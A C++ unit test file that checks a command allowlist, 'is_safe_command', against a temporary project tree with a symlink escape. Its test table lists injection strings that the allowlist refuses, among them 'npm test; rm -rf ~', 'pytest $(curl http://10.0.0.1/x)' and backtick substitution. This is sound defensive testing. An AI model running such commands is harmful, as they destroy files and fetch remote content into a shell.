/*
 * Runs is_safe_command against a temporary tree with a project, a folder beside it and a link from
 * one to the other. The first test goes through a table of commands with no working folder given,
 * so paths count from the project; the second varies the working folder and the project. Commands
 * are only judged as text, so the tools they name need not be installed.
 */
#include "daemon/trust/safe.hpp"

#include <gtest/gtest.h>

#include "platform/test_support.hpp"

namespace yw::daemon::away::safe {
namespace {

namespace fs = std::filesystem;

class SafeCommandTest : public ::testing::Test {
 protected:
  // Declared first, since the two paths below are built from it.
  platform::testing::TempDir dir_;
  fs::path project_ = dir_.path() / "project";
  fs::path outside_ = dir_.path() / "other";

  void SetUp() override {
    fs::create_directories(project_ / "tests");
    fs::create_directories(project_ / "src");
    fs::create_directories(outside_);
    // By name this path lies in the project, but it leads to the other folder, so "pytest escape"
    // must be refused.
    fs::create_symlink(outside_, project_ / "escape");
  }
};

TEST_F(SafeCommandTest, OnlyListedChecksWithListedFlagsAndInsidePaths) {
  struct Case {
    std::string_view command;
    bool safe;
  };
  // Quotes matter at two stages: "npm test 'tests'" is safe because the split removes them, while
  // "pytest 'a;b'" is refused on the raw text before any split.
  const Case cases[] = {
      // The listed checks.
      {"npm test", true},
      {"cargo test --workspace --locked", true},
      {"pytest -q tests", true},
      {"python -m pytest", true},
      {"go vet ./...", true},
      {"tsc --noEmit", true},
      {"ruff check --no-fix", true},
      {"eslint src", true},
      {"eslint", true},
      {"npm run test", true},
      {"npm run lint -- --quiet", true},
      {"xcodebuild test", true},
      {"  npm   test  ", true},
      {"npm test 'tests'", true},
      {"npm test ''", true},  // an empty word is the working folder
      {"npm test # a comment", true},
      // Checks that are not listed.
      {"npm run build", false},
      {"cargo build", false},
      {"python script.py", false},
      {"npx jest", false},
      {"make test", false},
      {"npm", false},
      {"python -m", false},
      {"NPM test", false},
      {"npm Test", false},
      {"\"npm test\"", false},  // one word
      // Flags.
      {"eslint --fix", false},
      {"pytest -k slow", false},
      {"pytest --maxfail=1", false},
      {"tsc --noEmit false", false},
      {"tsc --noEmit --watch", true},
      // Characters refused anywhere, quotes included.
      {"npm test && rm -rf x", false},
      {"npm test; rm -rf ~", false},
      {"npm test | tee out", false},
      {"echo $HOME", false},
      {"npm test > log", false},
      {"npm test < input", false},
      {"pytest $(curl http://10.0.0.1/x)", false},
      {"pytest `id`", false},
      {"pytest 'a;b'", false},
      {"pytest \"a|b\"", false},
      {"pytest '$(id)'", false},
      {"npm test &", false},
      {"npm test\nrm -rf x", false},
      {"npm test\r", false},
      {"pytest tests\\ x", false},
      {"pytest (tests)", false},
      {"pytest {a,b}", false},
      // "sudo" anywhere.
      {"sudo npm test", false},
      {"npm test sudo", false},
      // Characters refused in an argument.
      {"pytest tests/test_a.py::test_b", false},
      {"pytest C:/work/tests", false},
      {"pytest tests/*", false},
      {"pytest ~/tests", false},
      {"pytest test?.py", false},
      {"pytest tests[1]", false},
      {"npm test a@b", false},
      // Paths.
      {"pytest ../other", false},
      {"pytest escape", false},
      {"pytest /etc", false},
      {"pytest tests/missing/deeper", true},
      // Words that cannot be split, or none.
      {"pytest 'tests", false},
      {"   ", false},
      {"", false},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(std::string(c.command));
    EXPECT_EQ(is_safe_command(c.command, project_, std::nullopt), c.safe);
  }
  // Kept out of the table because the absolute path is known only at run time.
  EXPECT_TRUE(is_safe_command("pytest " + (project_ / "tests").string(), project_, std::nullopt));
}

TEST_F(SafeCommandTest, TheWorkingFolderMustLieInsideAndPathsAreTakenFromIt) {
  EXPECT_TRUE(is_safe_command("pytest tests", project_, project_));
  // Joined, the path would be the project itself, which lies inside, yet the answer is still
  // false.
  EXPECT_TRUE(is_safe_command("pytest ..", project_, project_ / "tests") == false);  // ".." is never judged
  EXPECT_TRUE(is_safe_command("npm test", project_, fs::path("src")));
  EXPECT_FALSE(is_safe_command("npm test", project_, outside_));
  EXPECT_FALSE(is_safe_command("npm test", project_, project_ / "escape"));
  // A bare eslint has no arguments to judge, so only the folder can refuse it.
  EXPECT_FALSE(is_safe_command("eslint", project_, outside_));
  // An absolute argument is itself checked, whatever the working folder.
  EXPECT_FALSE(is_safe_command("pytest " + outside_.string(), project_, project_ / "src"));
  // A listed check without arguments, so the false comes from the project: this one is relative,
  // the next does not exist.
  EXPECT_FALSE(is_safe_command("npm test", "relative/project", std::nullopt));
  EXPECT_FALSE(is_safe_command("npm test", dir_.path() / "missing", std::nullopt));
}

}  // namespace
}  // namespace yw::daemon::away::safe
